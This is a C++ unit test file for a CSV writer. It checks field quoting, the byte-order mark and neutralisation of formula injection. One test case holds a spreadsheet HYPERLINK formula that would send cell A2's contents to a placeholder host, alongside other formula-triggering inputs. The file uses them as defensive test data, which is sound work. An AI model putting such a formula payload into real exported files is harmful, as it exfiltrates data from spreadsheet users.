/*
 * Checks the exact bytes CsvFileWriter::write produces for one-row files. An empty returned string
 * means success, and a non-empty one carries an error.
 */
#include "documents/CsvFileWriter.h"

#include "TempProgramFolder.h"

#include <QFile>

#include <gtest/gtest.h>

namespace {

struct CsvCase
{
    const char *name;
    QStringList row;
    QByteArray line;
};

// Each case's row, written alone, gives the byte-order mark, the case's line and a line end.
template <std::size_t N> void expectWrittenAs(const CsvCase (&cases)[N])
{
    TempProgramFolder folder;
    const QString path = folder.filePath(QStringLiteral("out.csv"));
    for (const CsvCase &c : cases) {
        ASSERT_EQ(CsvFileWriter::write({c.row}, path), QString()) << c.name;
        QFile file(path);
        ASSERT_TRUE(file.open(QIODevice::ReadOnly));
        EXPECT_EQ(file.readAll(), QByteArray("\xEF\xBB\xBF") + c.line + "\r\n") << c.name;
    }
}

TEST(CsvFileWriter, QuotesOnlyFieldsThatNeedIt)
{
    const CsvCase cases[] = {
        {"plain", {QStringLiteral("1"), QStringLiteral("节目")}, "1,节目"},
        {"comma", {QStringLiteral("a,b")}, "\"a,b\""},
        {"quote", {QStringLiteral("say \"hi\"")}, "\"say \"\"hi\"\"\""},
        {"newline", {QStringLiteral("two\nlines"), QString()}, "\"two\nlines\","},
    };
    expectWrittenAs(cases);
}

// A field starting with =, +, -, @, tab or carriage return gets a leading apostrophe. It is then
// quoted if it holds a comma, quote or line break; "\r=1" is both. Signs later in a field, or
// after a leading blank, are left alone, and an empty field gives an empty line.
TEST(CsvFileWriter, FieldsAFormulaCouldStartWithAreWrittenAsText)
{
    const CsvCase cases[] = {
        {"equals",
         {QStringLiteral("=HYPERLINK(\"http://x/?\"&A2,\"点\")")},
         "\"'=HYPERLINK(\"\"http://x/?\"\"&A2,\"\"点\"\")\""},
        {"plus", {QStringLiteral("+1+1")}, "'+1+1"},
        {"minus", {QStringLiteral("-2+3")}, "'-2+3"},
        {"at", {QStringLiteral("@SUM(A1)")}, "'@SUM(A1)"},
        {"tab", {QStringLiteral("\t=1")}, "'\t=1"},
        {"carriageReturn", {QStringLiteral("\r=1")}, "\"'\r=1\""},
        {"commaAfterEquals", {QStringLiteral("=1,2")}, "\"'=1,2\""},
        {"laterColumn", {QStringLiteral("name"), QStringLiteral("=1")}, "name,'=1"},
        {"signInside", {QStringLiteral("a=b-c")}, "a=b-c"},
        {"leadingBlank", {QStringLiteral(" =1")}, " =1"},
        {"empty", {QString()}, ""},
    };
    expectWrittenAs(cases);
}

// A path inside a missing folder makes write return a non-empty message.
TEST(CsvFileWriter, UnwritablePathIsAnError)
{
    TempProgramFolder folder;
    EXPECT_NE(CsvFileWriter::write({{QStringLiteral("x")}}, folder.filePath(QStringLiteral("no/such/out.csv"))),
              QString());
}

} // namespace
